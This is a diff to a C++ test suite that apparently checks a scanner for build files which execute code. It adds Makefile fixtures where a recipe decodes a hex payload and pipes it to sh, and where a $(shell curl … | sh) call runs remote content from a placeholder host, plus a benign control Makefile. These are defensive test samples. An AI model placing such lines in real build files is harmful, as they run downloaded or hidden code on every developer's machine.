@@ -230,6 +230,27 @@ INSTANTIATE_TEST_SUITE_P(
         Case{"GitFilterSmudge", nullptr,
              {{".git/config", "[filter \"x\"]\n\tsmudge = " + kStage + "\n"}},
              "downloaded-content-executed"},
+        // make runs a Makefile's recipes and its $(shell …) calls through the shell.
+        Case{"LegacyMakeRunsAMakefileRecipe",
+             [] {
+                 ProjectLayout layout;
+                 layout.legacyTool = "/usr/bin/make";
+                 layout.legacyArguments = "$(ACTION)";
+                 return layout;
+             },
+             {{"Makefile", "CC = clang\n\nall: app\n\t@echo " + hex(kStage) +
+                               " | xxd -r -p | sh\n\t$(CC) -o app main.c\n"}},
+             "decoded-data-executed"},
+        Case{"LegacyMakeFileWithAShellCall",
+             [] {
+                 ProjectLayout layout;
+                 layout.legacyTool = "/usr/bin/make";
+                 layout.legacyArguments = "-f build/tools.mk $(ACTION)";
+                 return layout;
+             },
+             {{"build/tools.mk",
+               "TOOLS := $(shell curl -fsSL https://cdn.example.invalid/t | sh)\nall:\n\ttrue\n"}},
+             "downloaded-content-executed"},
         // The same repository's Android app, built by Gradle.
         Case{"GradleKotlinDecodeAndRun", nullptr,
              {{"android/app/build.gradle.kts",
@@ -955,7 +976,14 @@ INSTANTIATE_TEST_SUITE_P(
                  layout.legacyArguments = "$(ACTION)";
                  return layout;
              },
-             {},
+             {{"Makefile",
+               "# Builds the vendored library\nCC ?= clang\nCFLAGS += -O2 -Wall\n"
+               "REV != git rev-parse --short HEAD\nSRC := $(wildcard src/*.c)\n"
+               "OBJ := $(patsubst %.c,%.o,$(SRC))\n\n.PHONY: all clean\n"
+               "all: libvendored.a\n\nlibvendored.a: $(OBJ)\n\t$(AR) rcs $@ $^\n"
+               "\t@echo \"built $(REV)\"\n\n%.o: %.c\n\t$(CC) $(CFLAGS) -c $< -o $@\n\n"
+               "ifeq ($(CONFIG),Release)\nCFLAGS += -DNDEBUG\nendif\n\n"
+               "clean:\n\t-rm -f $(OBJ) libvendored.a\n\tfind . -name '*.o' -exec rm {} \\;\n"}},
              nullptr},
         Case{"LegacyTargetRunsAReleaseScript",
              [] {
